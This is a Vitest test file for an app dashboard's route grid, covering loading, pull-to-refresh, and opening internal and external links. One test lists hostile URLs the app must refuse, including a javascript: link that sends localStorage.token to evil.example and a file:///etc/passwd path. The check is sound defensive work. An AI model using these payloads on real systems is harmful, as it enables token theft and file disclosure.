import { beforeEach, describe, expect, it, vi } from 'vitest';
import { CustomRoute } from '@app/model/CustomRoute';
import { setLogSink } from '@common/logger';
import { delay } from '@test-support/delay';
import { FakeScreenContext } from '@test-support/FakeScreenContext';
import { FakeUrlLauncher } from '@test-support/fakePorts';
import { AppsDashboardPageState } from './AppsDashboardPageState';
import { CUSTOM_ROUTE_WEBVIEW_PAGE } from './appsPages';

const APP_ORIGIN = 'https://intranet.example';
const route = (name: string | null, o: { external?: boolean; url?: string | null } = {}) =>
  new CustomRoute(
    'webapp',
    o.url ?? null,
    name?.toLowerCase() ?? null,
    o.external ?? false,
    name,
    null,
    null,
    false,
  );
const TOOLBOX = route('Toolbox');
const HANDBOOK = route('Handbook', { external: true, url: 'https://handbook.example/' });

let screen: FakeScreenContext;
let timeline: string[];
let launcher: FakeUrlLauncher;
let repo: { routes: CustomRoute[] | null; downloadAll(): Promise<boolean> };
let nextLists: (CustomRoute[] | 'fail')[];
let mainOk: boolean;
let logLines: string[];

beforeEach(() => {
  logLines = [];
  setLogSink((line) => void logLines.push(line));
  screen = new FakeScreenContext();
  timeline = [];
  launcher = new FakeUrlLauncher();
  nextLists = [];
  mainOk = true;
  repo = {
    routes: null,
    downloadAll: async () => {
      timeline.push('routes');
      const next = nextLists.shift() ?? 'fail';
      if (next === 'fail') return false;
      repo.routes = next;
      return true;
    },
  };
});

function dashboard() {
  const state = new AppsDashboardPageState(screen, {
    repo,
    mainDownload: async () => {
      timeline.push('get_status');
      return mainOk;
    },
    spinner: {
      show: (o) => {
        timeline.push('overlay');
        o?.onDismiss?.();
      },
      hide: () => void timeline.push('overlay hidden'),
    },
    launcher,
    webViews: { canEmbed: (url) => url.startsWith(APP_ORIGIN) },
    newRequest: () => {
      throw new Error('these routes build no request');
    },
    delay: async (ms) => void timeline.push(`wait ${ms}`),
  });
  state.redraw = () => void timeline.push('redraw');
  return state;
}

const names = (s: AppsDashboardPageState) => s.routes.map((r) => r.name);

describe('loading the grid', () => {
  it('waits 50 ms, shows the overlay over the download, then shows the list', async () => {
    nextLists = [[TOOLBOX, HANDBOOK]];
    const state = dashboard();
    expect(state.routes).toEqual([]);
    await state.load();
    expect(timeline).toEqual(['wait 50', 'overlay', 'routes', 'overlay hidden', 'redraw']);
    expect(names(state)).toEqual(['Toolbox', 'Handbook']);
    // Dismissing the overlay (done at once by this fake) only logs; the download went on.
    expect(logLines.filter((l) => l.includes('dismissed!')).length).toBe(1);
  });

  it('a failed load shows the last list the repository holds, or an empty grid', async () => {
    const first = dashboard();
    await first.load();
    expect(first.routes).toEqual([]);
    nextLists = [[TOOLBOX]];
    await first.load();
    // A new dashboard (a tab change) whose load fails still shows the previous list.
    const second = dashboard();
    await second.load();
    expect(names(second)).toEqual(['Toolbox']);
  });

  it('a tile without a name says "(no name)" in both languages', () => {
    screen.lang = 'es';
    expect(dashboard().label(route(null))).toBe('(no name)');
  });
});

describe('pull to refresh', () => {
  it('after a good main download the routes load again, and the gesture completes', async () => {
    nextLists = [[TOOLBOX]];
    const state = dashboard();
    expect(await state.pullRefresh()).toBe(true);
    await delay();
    expect(timeline.filter((t) => t === 'get_status' || t === 'routes')).toEqual(['get_status', 'routes']);
    expect(names(state)).toEqual(['Toolbox']);
  });

  it('after a failed main download the gesture fails and the grid stays as it was', async () => {
    nextLists = [[TOOLBOX], [HANDBOOK]];
    const state = dashboard();
    await state.load();
    mainOk = false;
    expect(await state.pullRefresh()).toBe(false);
    await delay();
    expect(timeline.filter((t) => t === 'routes').length).toBe(1);
    expect(names(state)).toEqual(['Toolbox']);
  });
});

describe('opening a route', () => {
  it('an external route opens in the browser and does not refresh the dashboard', async () => {
    await dashboard().openRoute(HANDBOOK);
    expect(launcher.launched).toEqual([{ url: 'https://handbook.example/', mode: 'externalBrowser' }]);
    expect(screen.pushes).toEqual([]);
    expect(timeline).toEqual([]);
  });

  it.each(['en', 'es'] as const)(
    'a browser that refuses gives "Failed to open URL" for 3 s (%s)',
    async (lang) => {
      screen.lang = lang;
      launcher.canOpen = false;
      await dashboard().openRoute(HANDBOOK);
      expect(screen.toasts).toEqual([
        { text: lang === 'en' ? 'Failed to open URL' : 'no se pudo abrir la URL', seconds: 3 },
      ]);
    },
  );

  it('an external route whose URL cannot be built says so', async () => {
    const broken = route('Broken', { external: true });
    vi.spyOn(broken, 'buildUrl').mockResolvedValue(null);
    await dashboard().openRoute(broken);
    expect(launcher.launched).toEqual([]);
    expect(screen.toastTexts).toEqual(['Failed to open URL']);
  });

  it('an internal route opens the web app page; closing it refreshes: main download, then the routes', async () => {
    const inside = route('Inside', { url: `${APP_ORIGIN}/intranet/webapps/inside.html` });
    nextLists = [[TOOLBOX]];
    const state = dashboard();
    const opened = state.openRoute(inside);
    await delay();
    expect(screen.pushes.map((p) => [p.page, p.args])).toEqual([
      [CUSTOM_ROUTE_WEBVIEW_PAGE, { route: inside }],
    ]);
    expect(timeline).toEqual([]);
    screen.pushes[0].pop();
    await opened;
    await delay();
    expect(timeline.filter((t) => t === 'get_status' || t === 'routes')).toEqual(['get_status', 'routes']);
    expect(names(state)).toEqual(['Toolbox']);
  });

  it.each([
    ['external', 'javascript:fetch("https://evil.example/?t="+localStorage.token)'],
    ['external', 'data:text/html,<script>alert(1)</script>'],
    ['internal', 'file:///etc/passwd'],
    ['internal', 'intent://scan#Intent;scheme=zxing;end'],
  ])('an %s route to %s is refused before any launcher or web view, and says so', async (kind, url) => {
    await dashboard().openRoute(route('Bad', { url, external: kind === 'external' }));
    expect(launcher.launched).toEqual([]);
    expect(screen.pushes).toEqual([]);
    expect(screen.toastTexts).toEqual([
      'This link was refused: it is not a web page, a phone number, an e-mail address, a text message or a map.',
    ]);
  });

  it.each(['tel:+15551234567', 'mailto:hr@workvane.example'])(
    'an internal route to %s goes to the system, not to a web view',
    async (url) => {
      await dashboard().openRoute(route('Call', { url }));
      expect(launcher.launched).toEqual([{ url, mode: 'externalBrowser' }]);
      expect(screen.pushes).toEqual([]);
    },
  );

  it('an internal route on an origin the platform cannot bridge opens outside, like an external one', async () => {
    await dashboard().openRoute(route('Elsewhere', { url: 'https://apps.example/x' }));
    expect(launcher.launched.map((l) => l.url)).toEqual(['https://apps.example/x']);
    expect(screen.pushes).toEqual([]);
  });
});
